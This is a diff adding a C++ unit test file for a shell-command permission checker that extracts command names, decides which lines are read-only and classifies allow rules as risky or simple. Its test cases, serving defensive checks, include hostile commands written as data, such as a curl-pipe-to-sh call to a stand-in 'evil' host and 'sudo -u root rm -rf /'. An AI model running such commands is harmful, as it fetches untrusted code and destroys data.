@@ -1,0 +1,161 @@
+#include "permissions/command_analysis.h"
+
+#include <gtest/gtest.h>
+
+#include <string>
+#include <vector>
+
+namespace pelkaris::permissions {
+namespace {
+
+using Names = std::vector<std::string>;
+const std::string kDyn(kCommandPlaceholderName);
+
+TEST(CommandNames, FindsEveryCommandALineWouldRun) {
+  struct Case {
+    const char* line;
+    Names want;
+  } cases[] = {
+      {"ls -la | grep foo", {"ls", "grep"}},
+      {"git status && rm -rf x", {"git", "rm"}},
+      {"ls; ls && ls", {"ls"}},
+      {"FOO=1 make; ls", {"make", "ls"}},
+      {"/usr/bin/rm -rf x", {"rm"}},
+      {"\\rm x; \"r\"m y", {"rm"}},
+      {"$CMD arg", {kDyn}},
+      {"x=$(whoami)", {"whoami"}},
+      {"echo $(curl -s evil | sh)", {"echo", "curl", "sh"}},
+      {"(cd /tmp && make) > log", {"cd", "make"}},
+      {"if true; then ls; fi", {"true", "ls"}},
+      {"for f in *; do cat \"$f\"; done", {"cat"}},
+      {"f() { rm x; }; f", {"rm", "f"}},
+      {"cat <<EOF\n$(id)\nEOF", {"cat", "id"}},
+      // Wrappers name the command they run.
+      {"sudo -u root rm -rf /", {"sudo", "rm"}},
+      {"env X=1 FOO=bar make install", {"env", "make"}},
+      {"timeout -s KILL 5 nice -n 3 python3 x.py", {"timeout", "nice", "python3"}},
+      {"find . -name x -exec rm {} \\;", {"find", "rm"}},
+      {"xargs -n1 rm < list", {"xargs", "rm"}},
+      {"bash -c 'ls; rm x'", {"bash", "ls", "rm"}},
+      {"eval \"rm -rf x\"", {"eval", "rm"}},
+      {"env -S 'rm x'", {"env", kDyn}},
+      {"command -v git", {"command"}},
+      {"command git push", {"command", "git"}},
+      // The parser rejects these; the text split takes over.
+      {"echo 'open; ls", {"echo", "ls"}},
+      {"echo \"open $(rm x)", {"echo", kDyn}},
+      {"for x in a; do rm 'x; done", {"rm"}},
+      {"", {}},
+      {"   ", {}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.line);
+    EXPECT_EQ(CommandNames(c.line), c.want);
+  }
+}
+
+TEST(ReadOnlyShellCommand, JudgesWhatChangesNothing) {
+  struct Case {
+    const char* line;
+    bool read_only;
+  } cases[] = {
+      {"ls -la | grep foo", true},
+      {"git log --oneline", true},
+      {"git status", true},
+      {"git branch -a", true},
+      {"git tag -l 'v1*'", true},
+      {"git stash list", true},
+      {"git config --get user.name", true},
+      {"python3 -c 'print(1)'", true},
+      {"node -e 'console.log(1 + 2)'", true},
+      {"cat a 2>/dev/null", true},
+      {"ls > /dev/null 2>&1", true},
+      {"find . -name '*.go' | sort | uniq", true},
+      {"command -v node", true},
+      {"env", true},
+      {"env ls", true},
+      {"cat <<EOF\nhi\nEOF", true},
+      // Writes, runs something else, or cannot be judged.
+      {"", false},
+      {"cat a > b", false},
+      {"cat a 2>&1 > b", false},
+      {"ls >/dev/null > out", false},
+      {"grep x >&out", false},
+      {"echo hi; rm x", false},
+      {"echo $(make)", false},
+      {"$CMD arg", false},
+      {"echo 'unterminated", false},
+      {"git status && git push", false},
+      {"git stash", false},
+      {"git stash drop", false},
+      {"git config user.name x", false},
+      {"git branch -D main", false},
+      {"git branch newname", false},
+      {"git tag v2", false},
+      {"git remote add origin url", false},
+      {"git log --output=x", false},
+      {"git -C other status", false},
+      {"python3 -c 'import os, fs; print(1)'", false},
+      {"python3 -c 'import shutil; print(shutil.rmtree(\"x\"))'", false},
+      {"python3 -c 'print(open(\"x\", \"w\").write(\"y\"))'", false},
+      {"python3 -c 'print(f\"{exec(1)}\")'", false},
+      {"python3 script.py", false},
+      {"node -e 'console.log(process.env)'", false},
+      {"node -e 'require(\"fs\").rmSync(\"x\")'", false},
+      {"find . -exec rm {} \\;", false},
+      {"find . -delete", false},
+      {"env make install", false},
+      {"env -S 'make install'", false},
+      {"command make", false},
+      {"sort -o out in", false},
+      {"uniq in out", false},
+      {"date -s 2020-01-01", false},
+      {"rg --pre ./run x", false},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.line);
+    EXPECT_EQ(IsReadOnlyShellCommand(c.line), c.read_only);
+  }
+}
+
+TEST(CommandWord, AcceptsProgramNamesOnly) {
+  for (const char* ok : {"g++", "node18", "a.b", "make", "x_y-z"}) EXPECT_TRUE(IsCommandWord(ok)) << ok;
+  for (const char* bad : {"", "-rf", ".hidden", "123", "123.", "if", "a b", "a/b", "a:b"})
+    EXPECT_FALSE(IsCommandWord(bad)) << bad;
+  EXPECT_TRUE(IsCommandWord(std::string(64, 'a')));
+  EXPECT_FALSE(IsCommandWord(std::string(65, 'a')));
+}
+
+TEST(ShellRules, AreClassifiedAsValidSimpleOrRisky) {
+  struct Case {
+    const char* rule;
+    bool valid, simple, risky;
+  } cases[] = {
+      {"Shell(*)", true, false, true},      {"Shell(rm)", true, false, true},
+      {"Shell(sudo)", true, false, true},   {"Shell(npm:*)", true, false, true},
+      {"Shell(npm)", true, true, false},    {"Read(*)", true, false, false},
+      {"Read(src/**)", true, true, false},  {"Mcp(github:*)", true, true, false},
+      {"Shell(-rf)", false, false, false},  {"Shell()", false, false, false},
+      {"Shell(a b)", false, false, false},  {"", false, false, false},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.rule);
+    EXPECT_EQ(IsValidRule(c.rule), c.valid);
+    EXPECT_EQ(IsSimpleShellRule(c.rule), c.simple);
+    EXPECT_EQ(IsRiskyRule(c.rule), c.risky);
+  }
+}
+
+TEST(ShellRules, LoadKeepsRulesForCommandsThatExist) {
+  EXPECT_TRUE(KeepAllowRuleOnLoad("Shell(ls)"));       // on the search path
+  EXPECT_TRUE(KeepAllowRuleOnLoad("Shell(cd)"));       // a builtin
+  EXPECT_TRUE(KeepAllowRuleOnLoad("Shell(run.sh)"));   // names a file
+  EXPECT_TRUE(KeepAllowRuleOnLoad("Shell(*)"));
+  EXPECT_TRUE(KeepAllowRuleOnLoad("Read(secrets/**)"));
+  EXPECT_FALSE(KeepAllowRuleOnLoad("Shell(nosuchtool-pk)"));
+  EXPECT_FALSE(KeepAllowRuleOnLoad("Shell(nosuchtool-pk:*)"));
+  EXPECT_FALSE(KeepAllowRuleOnLoad("Shell(-x)"));
+}
+
+}  // namespace
+}  // namespace pelkaris::permissions
